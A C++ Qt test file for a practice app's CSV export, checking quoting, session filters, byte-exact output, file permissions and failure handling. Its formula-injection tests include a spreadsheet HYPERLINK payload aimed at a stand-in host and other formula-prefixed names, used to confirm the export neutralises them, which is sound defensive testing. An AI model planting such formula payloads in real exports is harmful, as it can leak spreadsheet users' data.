// SPDX-License-Identifier: GPL-3.0-or-later
// The CSV, byte for byte: quoting, line ends, numbers, an empty record, and what a failed read
// or write leaves behind.
#include "progress/core/csv_export.h"
#include "progress/core/record_file.h"
#include "progress/core/session_filter.h"

#include "record_fixture.h"
#include "record_generator.h"
#include "small_record.h"

#include "file_mode.h"

#include <QBuffer>
#include <QFile>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QTest>

using namespace halvoro::progress;
using namespace halvoro::progress::testing;

namespace {

QByteArray read_all(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("(unreadable)");
}

bool write_file(const QString& path, const QByteArray& bytes) {
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

// Takes `room` bytes, then refuses: a disk that fills up halfway through an export.
class FillingDevice : public QIODevice {
public:
    explicit FillingDevice(qint64 room) : room(room) { open(QIODevice::WriteOnly); }
    QByteArray taken;

protected:
    qint64 readData(char*, qint64) override { return -1; }
    qint64 writeData(const char* data, qint64 size) override {
        if (qint64(taken.size()) + size > room) {
            setErrorString(QStringLiteral("No space left on device"));
            return -1;
        }
        taken.append(data, size);
        return size;
    }

private:
    qint64 room;
};

// More presses than one write of the export holds: its rows ~130 bytes, so several writes of
// 256 KiB each.
constexpr int large_record_presses = 5000;
constexpr int large_record_sessions = 40;
constexpr std::uint32_t large_record_seed = 27;
constexpr qint64 one_write_bytes = 256 * 1024;

// What the record holds for one field, written here without the export's code: whole numbers as
// they are, doubles in their shortest digits, texts as they are (the generated record's texts
// need no quotes).
QByteArray field_text(const QVariant& value) {
    switch (value.typeId()) {
    case QMetaType::LongLong:
    case QMetaType::Int:
        return QByteArray::number(value.toLongLong());
    case QMetaType::Double:
        return QByteArray::number(value.toDouble(), 'g', QLocale::FloatingPointShortest);
    default:
        return value.isNull() ? QByteArray() : value.toString().toUtf8();
    }
}

// Every press of the record as its CSV row, by id, read on a plain connection of its own.
QList<QByteArray> rows_in_record(const QString& path) {
    QList<QByteArray> rows;
    {
        QSqlDatabase db =
            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("rows-read"));
        db.setDatabaseName(path);
        QSqlQuery query(db);
        if (db.open() &&
            query.exec(QStringLiteral(
                "SELECT p.id, p.session_id, pl.name, s.started_utc, p.pressed_utc, p.level,"
                " p.difficulty, p.circle_index, p.circle_x_px, p.circle_y_px, p.label,"
                " p.threshold_ms, p.tolerance_ms, p.hold_ms, p.error_ms, p.judged_right,"
                " p.pointer, p.press_dx_px, p.press_dy_px, p.stray_px, p.reaction_ms"
                " FROM presses p JOIN sessions s ON s.id = p.session_id"
                " JOIN players pl ON pl.id = s.player_id ORDER BY p.id"))) {
            while (query.next()) {
                QByteArrayList fields;
                for (int column = 0; column < int(csv_columns.size()); ++column)
                    fields << field_text(query.value(column));
                rows << fields.join(',') + "\r\n";
            }
        }
    }
    QSqlDatabase::removeDatabase(QStringLiteral("rows-read"));
    return rows;
}

// A function: small_record_csv belongs to another file, initialised in an order of its own.
QByteArray header_only() {
    return small_record_csv.left(small_record_csv.indexOf("\r\n") + 2);
}

SessionFilter days(const char* from, const char* to, const char* zone = "UTC") {
    SessionFilter filter;
    filter.zone = QTimeZone(zone);
    if (from != nullptr)
        filter.choice.from = QDate::fromString(QLatin1StringView(from), Qt::ISODate);
    if (to != nullptr)
        filter.choice.to = QDate::fromString(QLatin1StringView(to), Qt::ISODate);
    return filter;
}

SessionFilter pointers(bool mouse, bool touch, bool pen) {
    SessionFilter filter;
    filter.choice.pointers = {mouse, touch, pen};
    return filter;
}

SessionFilter difficulties(const QStringList& names) {
    SessionFilter filter;
    filter.choice.difficulties = names;
    return filter;
}

SessionFilter sessions(std::vector<qint64> ids, std::array<bool, 3> chosen = {true, true, true}) {
    SessionFilter filter;
    filter.session_ids = std::move(ids);
    filter.choice.pointers = chosen;
    return filter;
}

// The small record's players after the unnamed one the record starts with.
constexpr qint64 ana_id = 2;
constexpr qint64 ming_id = 3;

SessionFilter player(qint64 id) {
    SessionFilter filter;
    filter.player_id = id;
    return filter;
}

} // namespace

Q_DECLARE_METATYPE(SessionFilter)

class TestProgressCsv : public QObject {
    Q_OBJECT

private:
    QTemporaryDir dir;
    QString small_path;

private slots:
    void initTestCase() {
        QVERIFY(dir.isValid());
        small_path = dir.filePath(QStringLiteral("practice.sqlite"));
        write_small_record(small_path);
    }

    void fields_are_quoted_only_when_they_must_be_data() {
        QTest::addColumn<QByteArray>("field");
        QTest::addColumn<QByteArray>("written");
        QTest::newRow("plain") << QByteArray("mouse") << QByteArray("mouse");
        QTest::newRow("empty") << QByteArray("") << QByteArray("");
        QTest::newRow("spaces kept") << QByteArray(" a b ") << QByteArray(" a b ");
        QTest::newRow("comma") << QByteArray("a,b") << QByteArray("\"a,b\"");
        QTest::newRow("quote") << QByteArray("say \"hi\"") << QByteArray("\"say \"\"hi\"\"\"");
        QTest::newRow("only a quote") << QByteArray("\"") << QByteArray("\"\"\"\"");
        QTest::newRow("line feed") << QByteArray("a\nb") << QByteArray("\"a\nb\"");
        QTest::newRow("carriage return") << QByteArray("a\rb") << QByteArray("\"a\rb\"");
        QTest::newRow("UTF-8 untouched")
            << QByteArray("\xE5\xB0\x8F") << QByteArray("\xE5\xB0\x8F");
        QTest::newRow("semicolon is no separator") << QByteArray("a;b") << QByteArray("a;b");
        QTest::newRow("a formula gets an apostrophe")
            << QByteArray("=1+2") << QByteArray("\"'=1+2\"");
        QTest::newRow("a formula with quotes")
            << QByteArray("=\"a\"") << QByteArray("\"'=\"\"a\"\"\"");
    }
    void fields_are_quoted_only_when_they_must_be() {
        QFETCH(QByteArray, field);
        QFETCH(QByteArray, written);
        QByteArray line("x,");
        append_csv_field(line, field);
        QCOMPARE(line, "x," + written);
    }

    void names_that_would_run_as_formulas_stay_text_data() {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("cell");
        QTest::newRow("a formula")
            << R"x(=HYPERLINK("http://x.example/?d=","results"))x"
            << QByteArray(R"x("'=HYPERLINK(""http://x.example/?d="",""results"")")x");
        QTest::newRow("a plus") << "+1+2" << QByteArray(R"x("'+1+2")x");
        QTest::newRow("a minus") << "-2+3" << QByteArray(R"x("'-2+3")x");
        QTest::newRow("an at sign") << "@SUM(A1:A9)" << QByteArray(R"x("'@SUM(A1:A9)")x");
        QTest::newRow("a tab first") << "\t=1+2" << QByteArray("\"'\t=1+2\"");
        QTest::newRow("a carriage return first") << "\r=1+2" << QByteArray("\"'\r=1+2\"");
        QTest::newRow("Chinese") << "小明" << QByteArray("小明");
        QTest::newRow("a comma, quotes and a newline")
            << "Smith, \"Al\"\nJr" << QByteArray("\"Smith, \"\"Al\"\"\nJr\"");
        QTest::newRow("a sign inside is harmless") << "Ana-Li=2" << QByteArray("Ana-Li=2");
        QTest::newRow("ordinary") << "Ana" << QByteArray("Ana");
    }
    void names_that_would_run_as_formulas_stay_text() {
        QFETCH(QString, name);
        const QString path = dir.filePath(
            QStringLiteral("formula-%1.sqlite").arg(QLatin1String(QTest::currentDataTag())));
        {
            FixtureRecord record(path);
            SessionRow session;
            session.player_id = record.add_player(name, QStringLiteral("2026-03-01T09:00:00.000Z"));
            session.started_utc = QStringLiteral("2026-03-01T09:00:00.000Z");
            PressRow press;
            press.session_id = record.add_session(session);
            press.pressed_utc = QStringLiteral("2026-03-01T09:00:01.000Z");
            press.label = QStringLiteral("long");
            press.hold_ms = 620; // 230 ms short of 850: a negative number, which stays a number
            record.add_press(press);
        }
        const RecordConnection record(path);
        QVERIFY(record.usable());
        QBuffer out;
        out.open(QIODevice::WriteOnly);
        QVERIFY(write_csv(record.database(), out).ok());
        const QByteArray row = out.data().mid(out.data().indexOf("\r\n") + 2);
        QFETCH(QByteArray, cell);
        QVERIFY2(row.startsWith("1,1," + cell + ",2026-03-01T09:00:00.000Z,"), row.constData());
        QVERIFY2(row.contains(",850,200,620,-230,0,mouse,"), row.constData());
    }

    // Each filter on both tables, added up by hand from the small record (small_record.h): its
    // presses 1 to 4 are session 1's (Ana, normal, mouse but 4 on the touch screen), 5 and 6
    // session 2's (小明, hard, pen, 22:30 UTC: the next day in Taipei), 7 session 4's (easy,
    // touch), 8 a session's the record does not list; session 3 (easy) has none. A row per
    // session is the session's own, whatever the pointers.
    void filters_choose_the_rows_data() {
        QTest::addColumn<SessionFilter>("filter");
        QTest::addColumn<int>("table");
        QTest::addColumn<QList<int>>("rows");
        const int presses = int(CsvTable::presses);
        const int per_session = int(CsvTable::sessions);
        QTest::newRow("presses: no filter")
            << SessionFilter{} << presses << QList<int>{1, 2, 3, 4, 5, 6, 7, 8};
        QTest::newRow("presses: Ana") << player(ana_id) << presses << QList<int>{1, 2, 3, 4};
        QTest::newRow("presses: the pen")
            << pointers(false, false, true) << presses << QList<int>{5, 6};
        QTest::newRow("presses: mouse and touch screen")
            << pointers(true, true, false) << presses << QList<int>{1, 2, 3, 4, 7, 8};
        QTest::newRow("presses: hard") << difficulties({"hard"}) << presses << QList<int>{5, 6};
        QTest::newRow("presses: easy and normal")
            << difficulties({"easy", "normal"}) << presses << QList<int>{1, 2, 3, 4, 7};
        QTest::newRow("presses: from 2 March")
            << days("2026-03-02", nullptr) << presses << QList<int>{7};
        QTest::newRow("presses: to 1 March")
            << days(nullptr, "2026-03-01") << presses << QList<int>{1, 2, 3, 4, 5, 6};
        QTest::newRow("presses: 2 March alone, in Taipei")
            << days("2026-03-02", "2026-03-02", "Asia/Taipei") << presses << QList<int>{5, 6};
        QTest::newRow("presses: a day without sessions")
            << days("2026-03-05", "2026-03-09") << presses << QList<int>{};
        QTest::newRow("presses: sessions 2 and 4")
            << sessions({2, 4}) << presses << QList<int>{5, 6, 7};
        QTest::newRow("presses: sessions 2 and 4, touch screen")
            << sessions({2, 4}, {false, true, false}) << presses << QList<int>{7};
        QTest::newRow("presses: no session chosen") << sessions({}) << presses << QList<int>{};
        QTest::newRow("sessions: 小明") << player(ming_id) << per_session << QList<int>{2, 4};
        QTest::newRow("sessions: hard") << difficulties({"hard"}) << per_session << QList<int>{2};
        QTest::newRow("sessions: the pen")
            << pointers(false, false, true) << per_session << QList<int>{1, 2, 3, 4};
        QTest::newRow("sessions: from 3 March")
            << days("2026-03-03", nullptr) << per_session << QList<int>{4};
        QTest::newRow("sessions: from 3 March, in Taipei")
            << days("2026-03-03", nullptr, "Asia/Taipei") << per_session << QList<int>{3, 4};
        QTest::newRow("sessions: chosen 1 and 3")
            << sessions({1, 3}) << per_session << QList<int>{1, 3};
    }
    void filters_choose_the_rows() {
        QFETCH(SessionFilter, filter);
        QFETCH(int, table);
        QFETCH(QList<int>, rows);
        const RecordConnection record(small_path);
        QVERIFY(record.usable());
        QBuffer out;
        out.open(QIODevice::WriteOnly);
        const CsvResult result = write_csv(record.database(), out, CsvTable(table), filter);
        QVERIFY2(result.ok(), qPrintable(result.error));
        const bool per_session = CsvTable(table) == CsvTable::sessions;
        QCOMPARE(out.data(), rows_of(per_session ? small_sessions_csv : small_record_csv, rows));
        QCOMPARE(result.rows, qint64(rows.size()));
        if (!per_session)
            return;
        // The filter's own test of a session, which the window's list uses, admits the same.
        const auto list = fetch_session_list(record.database());
        QVERIFY2(list.ok(), qPrintable(list.error));
        QList<int> admitted;
        for (const SessionSummary& session : list.value.sessions) {
            if (filter.admits(session))
                admitted << int(session.id);
        }
        QCOMPARE(admitted, rows);
    }

    void the_record_comes_out_byte_for_byte() {
        const RecordConnection record(small_path);
        QVERIFY(record.usable());
        QBuffer out;
        out.open(QIODevice::WriteOnly);
        const CsvResult result = write_csv(record.database(), out);
        QVERIFY2(result.ok(), qPrintable(result.error));
        QCOMPARE(result.rows, qint64(8));
        QCOMPARE(out.data(), small_record_csv);
    }

    void saved_to_a_file_byte_for_byte() {
        const RecordConnection record(small_path);
        const QString target = dir.filePath(QStringLiteral("saved.csv"));
        QVERIFY(write_file(target, "an older export"));
        const QSqlDatabase db = record.database();
        const CsvResult result = save_csv(&db, target);
        QVERIFY2(result.ok(), qPrintable(result.error));
        // A file a spreadsheet opens: the byte order mark first, so that 小明 reads as such.
        QCOMPARE(read_all(target), QByteArray("\xEF\xBB\xBF") + small_record_csv);
        // As private as the record: it holds the same practice.
        QCOMPARE(mode_of(target), owner_only);
    }

    void the_sessions_come_out_byte_for_byte() {
        // A row per session with what its own row keeps: an unnamed player, one whose name needs
        // quotes, a Chinese one; a session ended by the game and one that never was.
        QTemporaryDir sessions_dir;
        const QString path = sessions_dir.filePath(QStringLiteral("practice.sqlite"));
        {
            FixtureRecord record(path);
            const qint64 unnamed = halvoro::layout::default_player_id; // made with the record
            const qint64 ming = record.add_player(QString::fromUtf8("\xE5\xB0\x8F\xE6\x98\x8E"),
                                                  QStringLiteral("2026-03-01T08:00:00.000Z"));
            const qint64 ana = record.add_player(QStringLiteral("Ana \"Quick\", Jr."),
                                                 QStringLiteral("2026-03-01T08:00:00.000Z"));
            SessionRow ended;
            ended.player_id = unnamed;
            ended.started_utc = QStringLiteral("2026-03-01T09:00:00.000Z");
            record.end_session(record.add_session(ended),
                               QStringLiteral("2026-03-01T09:12:30.250Z"), 3, 27, 2);
            SessionRow killed;
            killed.player_id = ming;
            killed.started_utc = QStringLiteral("2026-03-02T10:00:00.000Z");
            killed.difficulty = QStringLiteral("hard");
            killed.levels_completed = 1;
            killed.presses = 5;
            killed.stray_presses = 1;
            record.add_session(killed);
            SessionRow quoted;
            quoted.player_id = ana;
            quoted.started_utc = QStringLiteral("2026-03-03T11:00:00.000Z");
            quoted.difficulty = QStringLiteral("easy");
            record.end_session(record.add_session(quoted),
                               QStringLiteral("2026-03-03T11:00:05.000Z"), 0, 0, 0);
        }
        const QByteArray expected =
            "session_id,player,started_utc,ended_utc,difficulty,levels_completed,presses,"
            "stray_presses,ended_cleanly\r\n"
            "1,,2026-03-01T09:00:00.000Z,2026-03-01T09:12:30.250Z,normal,3,27,2,1\r\n"
            "2,\xE5\xB0\x8F\xE6\x98\x8E,2026-03-02T10:00:00.000Z,,hard,1,5,1,0\r\n"
            "3,\"Ana \"\"Quick\"\", "
            "Jr.\",2026-03-03T11:00:00.000Z,2026-03-03T11:00:05.000Z,easy,0,0,"
            "0,1\r\n";
        const RecordConnection record(path);
        QVERIFY(record.usable());
        QBuffer out;
        out.open(QIODevice::WriteOnly);
        const CsvResult written = write_csv(record.database(), out, CsvTable::sessions);
        QVERIFY2(written.ok(), qPrintable(written.error));
        QCOMPARE(written.rows, qint64(3));
        QCOMPARE(out.data(), expected);

        const QString target = sessions_dir.filePath(QStringLiteral("sessions.csv"));
        const QSqlDatabase db = record.database();
        QVERIFY(save_csv(&db, target, CsvTable::sessions).ok());
        QCOMPARE(read_all(target), QByteArray("\xEF\xBB\xBF") + expected);
        QCOMPARE(mode_of(target), owner_only);
        QCOMPARE(csv_header(CsvTable::sessions), expected.left(expected.indexOf("\r\n") + 2));
    }

    void a_record_larger_than_one_write_has_each_press_once_data() {
        QTest::addColumn<bool>("to_file");
        QTest::newRow("written to a device") << false;
        QTest::newRow("saved to a file") << true;
    }
    void a_record_larger_than_one_write_has_each_press_once() {
        QFETCH(bool, to_file);
        QTemporaryDir large_dir;
        const QString path = large_dir.filePath(QStringLiteral("practice.sqlite"));
        generate_record(path, large_record_sessions, large_record_presses, large_record_seed);
        const QList<QByteArray> expected = rows_in_record(path);
        QCOMPARE(expected.size(), large_record_presses);

        const RecordConnection record(path);
        QVERIFY(record.usable());
        CsvResult result;
        QByteArray written;
        if (to_file) {
            const QString target = large_dir.filePath(QStringLiteral("large.csv"));
            const QSqlDatabase db = record.database();
            result = save_csv(&db, target);
            written = read_all(target);
            // A saved file begins with the byte order mark, before the same bytes.
            QVERIFY(written.startsWith(utf8_byte_order_mark));
            written.remove(0, utf8_byte_order_mark.size());
        } else {
            QBuffer out;
            out.open(QIODevice::WriteOnly);
            result = write_csv(record.database(), out);
            written = out.data();
        }
        QVERIFY2(result.ok(), qPrintable(result.error));
        QCOMPARE(result.rows, qint64(large_record_presses));
        QVERIFY2(written.size() > 2 * one_write_bytes, QByteArray::number(written.size()));
        // The header, then each press once, in the record's order, byte for byte.
        QVERIFY(written.startsWith(csv_header()));
        QCOMPARE(written.size(), csv_header().size() + expected.join().size());
        qsizetype at = csv_header().size();
        for (qsizetype i = 0; i < expected.size(); ++i) {
            const QByteArray row = written.mid(at, expected[i].size());
            QVERIFY2(row == expected[i],
                     qPrintable(QStringLiteral("press %1: %2 instead of %3")
                                    .arg(i + 1)
                                    .arg(QString::fromUtf8(row), QString::fromUtf8(expected[i]))));
            at += row.size();
        }
    }

    void a_record_without_presses_is_the_header_alone() {
        QTemporaryDir empty_dir;
        const QString path = empty_dir.filePath(QStringLiteral("practice.sqlite"));
        { FixtureRecord schema_only(path); }
        const RecordConnection record(path);
        QVERIFY(record.usable());
        QBuffer out;
        out.open(QIODevice::WriteOnly);
        const CsvResult result = write_csv(record.database(), out);
        QVERIFY(result.ok());
        QCOMPARE(result.rows, qint64(0));
        QCOMPARE(out.data(), header_only());
        QCOMPARE(csv_header(), header_only());
        const QString target = empty_dir.filePath(QStringLiteral("none.csv"));
        QVERIFY(save_csv(nullptr, target).ok());
        QCOMPARE(read_all(target), QByteArray("\xEF\xBB\xBF") + header_only());
        QCOMPARE(mode_of(target), owner_only);
    }

    void a_full_disk_stops_the_export_as_a_write_failure() {
        const RecordConnection record(small_path);
        FillingDevice out(header_only().size() + 10);
        const CsvResult result = write_csv(record.database(), out);
        QCOMPARE(result.failure, CsvResult::Failure::writing);
        QCOMPARE(result.error, QStringLiteral("No space left on device"));
    }

    void a_failed_read_leaves_the_old_file_data() {
        QTest::addColumn<bool>("target_exists");
        QTest::newRow("an earlier export stays") << true;
        QTest::newRow("no file appears") << false;
    }
    void a_failed_read_leaves_the_old_file() {
        QFETCH(bool, target_exists);
        // A database without the record's tables, opened past the checks: the read fails.
        QTemporaryDir other;
        const QString path = other.filePath(QStringLiteral("other.sqlite"));
        QSqlDatabase db =
            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("failed-read"));
        db.setDatabaseName(path);
        QVERIFY(db.open());
        QVERIFY(run_sql(db, QStringLiteral("CREATE TABLE unrelated(x)")));
        const QString target = other.filePath(QStringLiteral("out.csv"));
        if (target_exists)
            QVERIFY(write_file(target, "an older export"));
        const CsvResult result = save_csv(&db, target);
        QCOMPARE(result.failure, CsvResult::Failure::reading);
        QVERIFY2(result.error.contains(QStringLiteral("no such table")), qPrintable(result.error));
        QCOMPARE(QFile::exists(target), target_exists);
        if (target_exists)
            QCOMPARE(read_all(target), QByteArray("an older export"));
        QCOMPARE(QDir(other.path()).entryList(QDir::Files),
                 target_exists ? QStringList({"other.sqlite", "out.csv"})
                               : QStringList({"other.sqlite"}));
        db.close();
        db = QSqlDatabase();
        QSqlDatabase::removeDatabase(QStringLiteral("failed-read"));
    }

    void a_target_that_cannot_be_written_data() {
        QTest::addColumn<QString>("target");
        QTest::newRow("missing directory") << QStringLiteral("no such directory/out.csv");
        QTest::newRow("a directory") << QString();
    }
    void a_target_that_cannot_be_written() {
        QFETCH(QString, target);
        const QString path = target.isEmpty() ? dir.path() : dir.filePath(target);
        const RecordConnection record(small_path);
        const QSqlDatabase db = record.database();
        const CsvResult result = save_csv(&db, path);
        QCOMPARE(result.failure, CsvResult::Failure::writing);
        QVERIFY(!result.error.isEmpty());
    }

    void a_device_is_written_directly() {
        // Renaming over /dev/null would replace the device with a file, even for root.
        const RecordConnection record(small_path);
        const QSqlDatabase db = record.database();
        const CsvResult result = save_csv(&db, QStringLiteral("/dev/null"));
        QVERIFY2(result.ok(), qPrintable(result.error));
        QCOMPARE(result.rows, qint64(8));
        QVERIFY(!QFileInfo(QStringLiteral("/dev/null")).isFile());
    }
};

QTEST_GUILESS_MAIN(TestProgressCsv)
#include "test_progress_csv.moc"
